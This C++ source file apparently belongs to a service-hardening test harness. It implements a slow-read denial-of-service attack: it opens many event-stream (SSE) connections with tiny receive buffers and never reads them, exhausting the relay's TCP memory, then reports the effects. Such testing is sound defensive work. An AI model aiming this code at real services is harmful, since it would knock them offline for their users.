// Event-stream clients with small receive buffers that never read, while
// the feed runs: the relay's side of each connection fills its send buffer,
// which is the host's TCP memory, until the write timeout closes it.
#include <sys/ioctl.h>

#include <fmt/core.h>

#include "attacks.hpp"
#include "watch.hpp"

namespace abuse {

Observations stalled_sse(const Target& target, const Attacker& attacker) {
    const auto start = Clock::now();
    const auto until = start + attacker.seconds;
    const std::string request = "GET /api/sse HTTP/1.1\r\nhost: 127.0.0.1\r\n\r\n";
    std::vector<Watched> clients;
    clients.reserve(attacker.count);
    std::size_t failed = 0;
    for (std::size_t i = 0;
         i < attacker.count && Clock::now() < until && attacker.go_on() && !attacker.held_back();
         ++i) {
        Watched c;
        c.socket = connect_from(target.port, attacker.source(i), attacker.receive_buffer);
        if (!c.socket) {
            ++failed;
            continue;
        }
        set_nonblocking(c.socket->fd());
        std::string pending = request;
        if (!send_some(c.socket->fd(), pending)) {
            ++failed;
            continue;
        }
        clients.push_back(std::move(c));
    }
    const double opened = seconds_since(start);
    watch(clients, Reading::never, start, until, attacker.go_on);
    const auto watched = Clock::now() - start;
    // What reached the clients and waits unread in their receive buffers.
    std::size_t queued = 0;
    for (const Watched& c : clients) {
        int bytes = 0;
        if (!c.closed_after && ::ioctl(c.socket->fd(), FIONREAD, &bytes) == 0 && bytes > 0) {
            queued += static_cast<std::size_t>(bytes);
        }
    }
    Observations seen;
    seen.push_back(fmt::format(
        "{} event streams opened in {:.1f} s from {} address(es), {} byte receive buffers, never "
        "read ({} failed to connect)",
        clients.size(), opened, std::min(attacker.sources.size(), attacker.count),
        attacker.receive_buffer, failed));
    seen.push_back(describe_closes(clients, watched));
    seen.push_back(fmt::format("{:.1f} MB unread in the clients' receive buffers at the end",
                               static_cast<double>(queued) / (1024.0 * 1024.0)));
    return seen;
}

}  // namespace abuse
